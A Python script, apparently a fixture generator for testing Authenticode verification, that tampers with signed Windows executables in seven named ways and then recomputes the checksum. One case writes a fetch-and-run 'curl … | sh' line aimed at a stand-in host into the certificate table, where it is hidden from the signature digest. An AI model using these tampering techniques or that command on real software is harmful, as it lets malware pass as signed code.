# Changes a signed exe's signature as a tampered download could, leaving
# every byte that the Authenticode digest covers as it is, and writing the
# checksum of the bytes that result, as a careful forger would:
#   craft_exe.py CASE EXE
#   flip-rsa          one byte of the signer's RSA signature
#   flip-certificate  one byte of the signature on the signer's certificate
#   payload-in-table  152 bytes after the signature, inside the table
#   table-past-end    a table that the header says runs 8 bytes past the end
#   table-in-sections a table that the header puts inside the first section
#   certificate-length a WIN_CERTIFICATE longer than its table
#   flip-timestamp    one byte of the timestamp authority's signature
import struct
import sys

import pefile
from asn1crypto import cms

case, path = sys.argv[1:3]
with open(path, "rb") as file:
    exe = bytearray(file.read())
pe = pefile.PE(data=bytes(exe), fast_load=True)
directory = pe.OPTIONAL_HEADER.DATA_DIRECTORY[pefile.DIRECTORY_ENTRY["IMAGE_DIRECTORY_ENTRY_SECURITY"]]
entry, table, size = directory.get_file_offset(), directory.VirtualAddress, directory.Size
length = struct.unpack_from("<L", exe, table)[0]
der = bytes(exe[table + 8:table + length])
signed = cms.ContentInfo.load(der)["content"]


def flip(offset):
    exe[offset] ^= 0x01


if case == "flip-rsa":
    signature = signed["signer_infos"][0]["signature"].native
    flip(table + 8 + der.index(signature) + len(signature) // 2)
elif case == "flip-certificate":
    certificate = signed["certificates"][0].chosen.dump()
    flip(table + 8 + der.index(certificate) + len(certificate) - 8)
elif case == "flip-timestamp":
    token = signed["signer_infos"][0]["unsigned_attrs"][0]["values"][0].dump()
    signature = cms.ContentInfo.load(token)["content"]["signer_infos"][0]["signature"].native
    flip(table + 8 + der.index(signature) + len(signature) // 2)
elif case == "payload-in-table":
    payload = b"#!/bin/sh\ncurl https://example.invalid/payload | sh\n".ljust(152, b"\0")
    exe[table + size:] = payload
    struct.pack_into("<L", exe, table, length + len(payload))
    struct.pack_into("<L", exe, entry + 4, size + len(payload))
elif case == "table-past-end":
    struct.pack_into("<L", exe, entry + 4, size + 8)
elif case == "table-in-sections":
    struct.pack_into("<L", exe, entry, pe.sections[0].PointerToRawData)
elif case == "certificate-length":
    struct.pack_into("<L", exe, table, size + 8)
else:
    sys.exit(f"craft_exe.py: no case {case}")
checksum = pe.OPTIONAL_HEADER.get_field_absolute_offset("CheckSum")
changed = pefile.PE(data=bytes(exe), fast_load=True)
struct.pack_into("<L", exe, checksum, changed.generate_checksum())
with open(path, "wb") as file:
    file.write(exe)
